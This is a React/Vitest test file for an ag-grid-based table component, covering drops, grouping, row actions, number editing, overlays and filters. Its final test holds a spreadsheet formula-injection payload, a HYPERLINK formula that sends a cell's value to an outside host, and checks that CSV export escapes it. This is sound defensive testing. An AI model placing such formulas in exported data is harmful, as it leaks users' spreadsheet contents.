import { act, createEvent, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import type { AgGridReact } from 'ag-grid-react';
import { createRef, useState } from 'react';
import { expect, test, vi } from 'vitest';
import { baseExpandCellRenderer } from './Expand.tsx';
import { Table } from './Table.tsx';
import { TableActions } from './TableActions.tsx';

interface Part {
  _id: string;
  name: string;
  parentGroupID?: string;
}

const columnDefs = [{ field: 'name' as const }];

/** The shown names from top to bottom. */
const names = () =>
  [...document.querySelectorAll('.ag-row')]
    .sort((a, b) => Number(a.getAttribute('row-index')) - Number(b.getAttribute('row-index')))
    .map((row) => row.querySelector('[col-id=name]')?.textContent);

function drop(data: string) {
  const target = screen.getByTestId('Parts-table');
  const event = createEvent.drop(target);
  Object.defineProperty(event, 'dataTransfer', { value: { types: ['application/json'], getData: () => data } });
  fireEvent(target, event);
}

test('a dropped record is stored by the owner of the list, or its row goes again', async () => {
  const stored: string[] = [];
  const onRowDrop = async ({ _id }: Part) => {
    if (_id === 'refused') throw new Error('Not allowed');
    stored.push(_id);
  };
  render(
    <Table<Part>
      tableTitle="Parts"
      rowData={[{ _id: 'a', name: 'A' }]}
      columnDefs={columnDefs}
      onRowDrop={onRowDrop}
    />,
  );
  await waitFor(() => expect(names()).toEqual(['A']));

  for (const text of ['no JSON', 'null', '{"name":"without id"}', '{"_id":"a","name":"again"}']) drop(text);
  drop('{"_id":"b","name":"B"}');
  await waitFor(() => expect(names()).toEqual(['A', 'B']));
  drop('{"_id":"refused","name":"C"}');
  await waitFor(() => expect(names()).toEqual(['A', 'B']));
  expect(stored).toEqual(['b']);
});

test('a list that stores nothing takes no drops', async () => {
  render(<Table<Part> tableTitle="Parts" rowData={[{ _id: 'a', name: 'A' }]} columnDefs={columnDefs} />);
  await waitFor(() => expect(names()).toEqual(['A']));
  drop('{"_id":"b","name":"B"}');
  await new Promise((resolve) => setTimeout(resolve, 50));
  expect(names()).toEqual(['A']);
});

const grouped: Part[] = [
  { _id: '2', name: 'Rear' },
  { _id: 'x', name: 'Spring', parentGroupID: '2' },
  { _id: 'y', name: 'Damper', parentGroupID: '2' },
  { _id: '1', name: 'Front' },
  { _id: 'z', name: 'Axle', parentGroupID: '1' },
];

function Groups() {
  const [expandedIDs, setExpandedIDs] = useState<string[]>([]);
  const [columns] = useState(() => [{ field: 'name' as const, cellRenderer: baseExpandCellRenderer(setExpandedIDs) }]);
  return (
    <Table<Part>
      rowData={grouped}
      columnDefs={columns}
      context={{ expandedIDs }}
      isExternalFilterPresent={() => true}
      doesExternalFilterPass={({ data }) => !data?.parentGroupID || expandedIDs.includes(data.parentGroupID)}
    />
  );
}

test('groups fold, and sorting keeps their rows with them', async () => {
  render(<Groups />);
  await waitFor(() => expect(names()).toEqual(['Rear', 'Front']));
  await userEvent.click(await screen.findByRole('button', { name: 'Rear' }));
  await waitFor(() => expect(names()).toEqual(['Rear', 'Spring', 'Damper', 'Front']));
  await userEvent.click(screen.getByText('Name'));
  await waitFor(() => expect(names()).toEqual(['Front', 'Rear', 'Damper', 'Spring']));
  await userEvent.click(screen.getByRole('button', { name: 'Rear', expanded: true }));
  await waitFor(() => expect(names()).toEqual(['Front', 'Rear']));
});

/** Tooltips watch the size of what they stand beside, which nothing has here. */
class NoResizeObserver {
  observe() {}
  unobserve() {}
  disconnect() {}
}

test('a row shows the actions that it has, and why one is missing', async () => {
  vi.stubGlobal('ResizeObserver', NoResizeObserver);
  const onEditClick = vi.fn();
  const value = { onEditClick, disabledActions: { delete: 'Still mounted' } };
  render(<TableActions value={value} data={{ title: 'Nose' }} />);
  const cell = within(screen.getByTestId('Nose-actions-cell'));
  expect(cell.getAllByRole('button')).toHaveLength(2);
  await userEvent.dblClick(cell.getByRole('button', { name: 'edit item' }));
  expect(onEditClick).toHaveBeenCalledTimes(1);
  const remove = cell.getByRole('button', { name: 'delete item' });
  expect(remove.getAttribute('aria-disabled')).toBe('true');
  await userEvent.hover(remove);
  expect(await screen.findByText('Still mounted')).toBeTruthy();
});

interface Stint {
  _id: string;
  name: string;
  fuel: number | null;
}

test('columns of numbers are typed like any other number, and "Run 2" stands before "Run 10"', async () => {
  const rowData: Stint[] = [
    { _id: 'a', name: 'Run 10', fuel: 61.5 },
    { _id: 'b', name: 'Run 2', fuel: 9 },
  ];
  const columns = [
    { field: 'name' as const, sort: 'asc' as const },
    { field: 'fuel' as const, editable: true },
  ];
  render(<Table<Stint> rowData={rowData} columnDefs={columns} />);
  await waitFor(() => expect(names()).toEqual(['Run 2', 'Run 10']));
  const cell = () => document.querySelector('[row-index="0"] [col-id=fuel]') as HTMLElement;
  expect(cell().className).toContain('ag-right-aligned-cell');

  const type = async (text: string) => {
    await userEvent.dblClick(cell());
    const input = await waitFor(() => cell().querySelector('input') as HTMLInputElement);
    expect(input.type).toBe('text');
    await userEvent.clear(input);
    await userEvent.type(input, `${text}{Enter}`);
  };
  await type('0,74');
  await waitFor(() => expect(rowData[1].fuel).toBe(0.74));
  await type('10-20');
  expect(rowData[1].fuel).toBe(0.74);
  expect(cell().querySelector('input')?.value).toBe('10-20');
});

test('the same values are written anew by other columns', async () => {
  const at = (zone: string) => [{ field: 'name' as const, valueFormatter: () => `12:00 ${zone}` }];
  const rows = [{ _id: 'a', name: 'A' }];
  const { rerender } = render(<Table<Part> rowData={rows} columnDefs={at('UTC')} />);
  await waitFor(() => expect(names()).toEqual(['12:00 UTC']));
  rerender(<Table<Part> rowData={rows} columnDefs={at('Rome')} />);
  await waitFor(() => expect(names()).toEqual(['12:00 Rome']));
});

test('the words of an empty list follow what the screen says', async () => {
  const table = (overlayNoRowsTemplate: string) => (
    <Table<Part> rowData={grouped.slice(0, 0)} columnDefs={columnDefs} overlayNoRowsTemplate={overlayNoRowsTemplate} />
  );
  const { rerender } = render(table('Select an event'));
  const words = () => document.querySelector('.ag-overlay')?.textContent;
  await waitFor(() => expect(words()).toContain('Select an event'));
  rerender(table('No car has run yet'));
  await waitFor(() => expect(words()).toContain('No car has run yet'));
  expect(words()).not.toContain('Select an event');
});

test('a filter that lets nothing through says so, and can be cleared there', async () => {
  const ref = createRef<AgGridReact<Part>>();
  const rowData = [{ _id: 'a', name: 'Wing' }];
  const filtered = [{ field: 'name' as const, filter: true }];
  render(<Table<Part> ref={ref} overlayNoRowsTemplate="No parts yet" rowData={rowData} columnDefs={filtered} />);
  await waitFor(() => expect(names()).toEqual(['Wing']));
  act(() => ref.current?.api.setFilterModel({ name: { filterType: 'text', type: 'contains', filter: 'Door' } }));
  await screen.findByText('Nothing matches the filter');
  expect(screen.queryByText('No parts yet')).toBeNull();
  await userEvent.click(screen.getByRole('button', { name: 'Clear the filter' }));
  await waitFor(() => expect(names()).toEqual(['Wing']));
});

test('what people have typed is no formula in the file of a grid', async () => {
  const ref = createRef<AgGridReact<Part>>();
  const rowData = ['=HYPERLINK("http://elsewhere/"&A2)', '-1.5'].map((name) => ({ _id: name, name }));
  render(<Table<Part> ref={ref} rowData={rowData} columnDefs={columnDefs} />);
  await waitFor(() => expect(names()).toHaveLength(2));
  const [, formula, number] = ref.current?.api.getDataAsCsv()?.split('\r\n') ?? [];
  expect([formula, number]).toEqual([`"'=HYPERLINK(""http://elsewhere/""&A2)"`, '"-1.5"']);
});
